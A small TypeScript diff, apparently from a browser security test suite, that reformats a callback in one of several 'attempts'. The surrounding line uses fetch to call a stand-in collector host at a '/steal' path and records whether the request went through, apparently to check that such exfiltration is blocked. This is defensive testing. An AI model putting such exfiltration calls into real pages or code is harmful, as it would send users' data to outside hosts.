@@ -76,7 +76,9 @@ const attempts: Attempt[] = [
     run: (page) =>
       page.evaluate(() =>
         fetch('https://collect.example.net/steal?x=1').then(
-          () => ((window as unknown as { ran: boolean }).ran = true),
+          () => {
+            (window as unknown as { ran: boolean }).ran = true;
+          },
           () => undefined,
         ),
       ),
